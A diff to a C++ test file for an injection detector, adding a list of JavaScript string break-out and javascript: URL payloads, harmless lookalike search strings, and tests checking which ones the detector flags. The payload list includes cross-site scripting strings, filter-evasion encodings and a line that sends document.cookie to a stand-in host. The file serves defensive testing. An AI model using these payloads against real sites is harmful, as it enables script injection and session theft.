@@ -17,6 +17,97 @@ struct Case {
   bool attack;
 };
 
+// Break-outs of a JavaScript string or expression, and script URLs followed
+// by code, in the shapes filter-bypass collections use.
+constexpr std::string_view JS_ATTACKS[] = {
+    "'-alert(1)-'",
+    "\";alert(1)//",
+    "\\';alert(String.fromCharCode(88,83,83))//",
+    "'}alert(1);{'",
+    "'});alert(1);//",
+    "'));alert(1)//",
+    "';alert(1);var x='",
+    "\"+alert(1)+\"",
+    "'*alert(1)*'",
+    "'|alert(1)|'",
+    "'^alert(1)^'",
+    "'-top['al'+'ert'](1)-'",
+    "'-window['alert'](1)-'",
+    "\"-self[`alert`](1)-\"",
+    "'-this.alert(1)-'",
+    "'-(0,eval)('alert(1)')-'",
+    "\"-confirm`1`-\"",
+    "'+eval(atob('YWxlcnQoMSk='))+'",
+    "'-new Function('alert(1)')()-'",
+    "'-void(prompt(1))-'",
+    "'/**/;/**/alert(1)//",
+    "' - alert.call(null, 1) - '",
+    "';location='//example.com/'+document.cookie//",
+    "';document.location.href='//x'//",
+    "\";document.body.innerHTML='<b>x'//",
+    "'+document.cookie+'",
+    "`-alert(1)-`",
+    "${alert(1)}",
+    "x</script ><script>alert(1)</script>",
+    "</script>';alert(1)//",
+    "javascript:alert(1)",
+    "JaVaScRiPt:alert(1)",
+    "java\tscript:alert(1)",
+    "javascript&colon;alert(1)",
+    "&#106;avascript:alert(1)",
+    "javascript://%0aalert(1)",
+    "javascript:/*x*/alert(1)",
+    "javascript:void(0)",
+    "javascript:alert%281%29",
+    "javascript:!alert(1)",
+    "javascript:top['al'+'ert'](1)",
+    "vbscript:msgbox(1)",
+    "see javascript:location='//x'",
+};
+
+// Prose and shop searches with quotes, dashes, parentheses and the word
+// javascript: none leaves a string into code.
+constexpr std::string_view JS_LOOKALIKES[] = {
+    "Mc'Donalds - menu (2)",
+    "rock'n'roll",
+    "it's 5-10 (approx.)",
+    "O'Reilly; JavaScript: The Good Parts",
+    "don't -- ever (no)",
+    "a'b+c(d)",
+    "5' - 10'",
+    "shelf 5' x 2' (pine)",
+    "\"Kids\" - shoe(s) for boys",
+    "\"Harry Potter\" - book (1)",
+    "girls' dresses - size(s) 4 to 6",
+    "women's 'boho' - maxi (long)",
+    "'70s style - flare jeans (blue)",
+    "\"Dr. Who\" and coffee (mug)",
+    "\"12 x 18\" + frame",
+    "\"red\" + \"blue\" (mix)",
+    "'A' - 'Z' letters",
+    "Joe's; Sam's; Ann's",
+    "it's a deal!!! (50% off)",
+    "size 8\" - 10\" (approx)",
+    "javascript",
+    "javascript book",
+    "JavaScript: The Definitive Guide (6th ed.)",
+    "javascript: \"the good parts\"",
+    "learn javascript (2nd edition)",
+    "javascript:the good parts",
+    "vbscript: a primer",
+    "price: $5 - $10 (each)",
+    "${price} per item",
+    "SKU-44'-B (gray)",
+    "we're open 9-5 (mon-fri)",
+    "'hello' -world",
+    "alert(1)",
+    "print(page)",
+    "f(x) = x' + 1",
+    "the 'print()' function",
+    "\"x\" - y.z",
+    "\"foo\" or bar()",
+};
+
 TEST(DetectSamples, EveryLineGetsItsVerdict) {
   const struct {
     const char *file;
@@ -36,8 +127,12 @@ TEST(DetectSamples, EveryLineGetsItsVerdict) {
 // passes at each prefix with more to come, and what a prefix refuses with
 // more to come, the whole line refuses too.
 TEST(DetectSamples, PrefixesAgreeWithTheWholeLine) {
-  for (const samples::line &l : samples::load_all()) {
-    const std::string_view text = l.text;
+  std::vector<std::string> texts;
+  for (const samples::line &l : samples::load_all()) texts.push_back(l.text);
+  for (std::string_view t : JS_ATTACKS) texts.emplace_back(t);
+  for (std::string_view t : JS_LOOKALIKES) texts.emplace_back(t);
+  for (const std::string &line : texts) {
+    const std::string_view text = line;
     const bool whole_sql = sql(text), whole_html = html(text);
     for (size_t k = 0; k <= text.size(); k++) {
       const std::string_view prefix = text.substr(0, k);
@@ -270,6 +365,46 @@ TEST(DetectHtml, Evasions) {
   EXPECT_TRUE(html(std::string_view("<img src=x on\0error=alert(1)>", 29)));
 }
 
+TEST(DetectJs, BreakOutsAndScriptUrls) {
+  for (std::string_view t : JS_ATTACKS) EXPECT_TRUE(html(t)) << t;
+  for (std::string_view t : JS_LOOKALIKES) EXPECT_FALSE(html(t)) << t;
+}
+
+// The break-out needs all its parts: a quote, an operator, a call or a
+// page-loading assignment, then what lets the page's script go on.
+TEST(DetectJs, EachPartOfABreakOut) {
+  const Case cases[] = {
+      {"'-alert(1)-'", true},
+      {"'alert(1)-'", false},       // no operator: a syntax error, not code
+      {"-alert(1)-'", false},       // no quote closed
+      {"'-alert-'", false},         // not called
+      {"'-alert(1) please", false}, // the page's rest would not parse
+      {"'-alert(1)", true},         // the text ends there
+      {"'-alert (1)-'", false},     // a lone word and a parenthesis: prose
+      {"'-a.b (1)-'", true},        // a member chain is code
+      {"'-alert(1-'", false},       // never closed
+      {"'//alert(1)", false},       // commented out
+      {"'-/* note */alert(1)-'", true},
+      {"'-alert(1)/* note */-'", true},
+      {"'-alert(1)/* note */ more", false},
+      {"';location=1//", true},
+      {"';location==1//", false},   // a comparison
+      {"';color='red'//", false},   // assigns nothing that loads a page
+      {"'-x['a'](1)-'", true},
+      {"'-x['a'-'", false},
+      {"javascript:", false},
+      {"javascript:alert", false},
+      {"javascript: alert(1)", true},
+      {"javascript:/* open", false},
+      {"javascript&colon;&#x61;lert&lpar;1&rpar;", true},
+  };
+  for (const Case &c : cases) EXPECT_EQ(html(c.text), c.attack) << c.text;
+  // Page structure tags: no value needs them.
+  EXPECT_TRUE(html("<html><body>"));
+  EXPECT_TRUE(html("<frameset rows=*>"));
+  EXPECT_FALSE(html("<htmlx>"));
+}
+
 // With more to come, the end of the text decides nothing that later bytes
 // could change; what is settled is refused at once.
 TEST(Detect, MoreFollowsJudgesOnlyWhatIsSettled) {
@@ -286,6 +421,7 @@ TEST(Detect, MoreFollowsJudgesOnlyWhatIsSettled) {
       {"x' /* note", false, true, false, false},      // the comment may close: a space
       {"x' /* note */ and", false, false, false, false},
       {"x = select(1", true, true, false, false},     // (1) after select stays a subquery
+      {"x' or (2", false, true, false, false},        // (2abc) would fold into a word
       {"admin'", false, false, false, false},         // a doubled quote may follow
       {"<scri", false, false, false, false},
       {"<script", false, false, false, true},          // <scripts> is no script
